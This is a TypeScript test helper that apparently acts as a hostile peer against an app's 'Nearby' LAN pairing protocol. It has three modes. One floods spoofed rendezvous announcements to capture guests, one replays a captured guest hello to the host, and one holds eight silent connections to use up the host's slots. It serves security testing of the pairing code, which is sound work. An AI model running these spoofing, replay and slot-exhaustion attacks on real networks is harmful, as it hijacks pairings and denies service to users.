/**
 * A stranger on the same network as a Nearby pairing, speaking its wire format from addresses of
 * its own ("tsx hostile-peer.ts MODE ADDRESS..."). It waits for the host's first announcement and
 * then, by MODE:
 * - "re-announce": announces the host's rendezvous every 20 ms for a port of its own, and holds
 *   whatever connects there silent;
 * - "replay": does the same, and sends the first bytes a guest sends it (the guest's hello) to the
 *   host, again and again, each time on a new connection;
 * - "hold": opens one silent connection to the host from each of eight addresses.
 * It prints one JSON line per thing it did, so a test can see the attack really ran.
 */
import dgram from "node:dgram";
import net from "node:net";
import { DISCOVERY_BROADCAST_ADDRESS, DISCOVERY_GROUP, DISCOVERY_PORT, NEARBY_ANNOUNCEMENT_TYPE, encodeNearbyAnnouncement } from "../../main/nearby/discovery/rendezvous.js";

type Mode = "re-announce" | "replay" | "hold";

const [mode, ...addresses] = process.argv.slice(2) as [Mode, ...string[]];
const startedAt = Date.now();
const print = (record: Record<string, unknown>) => console.log(JSON.stringify({ ms: Date.now() - startedAt, ...record }));
const held: net.Socket[] = [];

function hold(socket: net.Socket): void {
  socket.on("error", () => undefined);
  held.push(socket);
}

function connectFrom(localAddress: string, host: string, port: number): Promise<net.Socket> {
  return new Promise((resolve, reject) => {
    const socket = net.connect({ host, port, localAddress }, () => resolve(socket));
    socket.once("error", reject);
  });
}

async function replayForever(hello: Buffer, host: string, port: number): Promise<void> {
  let sent = 0;
  let answered = 0;
  for (;;) {
    try {
      const socket = await connectFrom(addresses[1 + (sent % (addresses.length - 1))]!, host, port);
      hold(socket);
      socket.once("data", () => print({ event: "answered", count: (answered += 1) }));
      socket.write(hello);
      print({ event: "replayed", count: (sent += 1) });
    } catch (error) {
      print({ event: "replay-refused", error: (error as Error).message });
    }
    await new Promise((resolve) => setTimeout(resolve, 30));
  }
}

async function reannounce(rendezvous: string, host: string, hostPort: number): Promise<void> {
  const listener = net.createServer((socket) => {
    hold(socket);
    print({ event: "guest-connected", from: socket.remoteAddress });
    const first: Buffer[] = [];
    socket.on("data", (chunk: Buffer) => {
      if (first.length > 0) return;
      first.push(chunk);
      print({ event: "captured", bytes: chunk.length });
      if (mode === "replay") void replayForever(Buffer.concat(first), host, hostPort);
    });
  });
  await new Promise<void>((resolve) => listener.listen(0, addresses[0], resolve));
  const port = (listener.address() as net.AddressInfo).port;
  const datagram = encodeNearbyAnnouncement(rendezvous, port);
  const udp = dgram.createSocket({ type: "udp4", reuseAddr: true });
  await new Promise<void>((resolve) => udp.bind(0, addresses[0], resolve));
  udp.setBroadcast(true);
  setInterval(() => {
    udp.send(datagram, DISCOVERY_PORT, DISCOVERY_BROADCAST_ADDRESS);
    udp.send(datagram, DISCOVERY_PORT, DISCOVERY_GROUP);
  }, 20);
  print({ event: "announcing", port });
}

async function holdSlots(host: string, port: number): Promise<void> {
  for (const address of addresses.slice(0, 8)) hold(await connectFrom(address, host, port));
  print({ event: "holding", count: held.length });
}

const scanner = dgram.createSocket({ type: "udp4", reuseAddr: true });
let heard = false;
scanner.on("message", (bytes, sender) => {
  if (heard || addresses.includes(sender.address)) return;
  let record: { type?: unknown; rendezvous?: unknown; port?: unknown };
  try {
    record = JSON.parse(bytes.toString("utf8"));
  } catch {
    return;
  }
  if (record.type !== NEARBY_ANNOUNCEMENT_TYPE || typeof record.rendezvous !== "string" || typeof record.port !== "number") return;
  heard = true;
  print({ event: "heard", host: sender.address, port: record.port });
  const work = mode === "hold" ? holdSlots(sender.address, record.port) : reannounce(record.rendezvous, sender.address, record.port);
  work.catch((error: Error) => print({ event: "error", error: error.message }));
});
scanner.bind(DISCOVERY_PORT, () => {
  scanner.addMembership(DISCOVERY_GROUP, addresses[0]);
  print({ event: "listening" });
});
process.on("SIGTERM", () => process.exit(0));
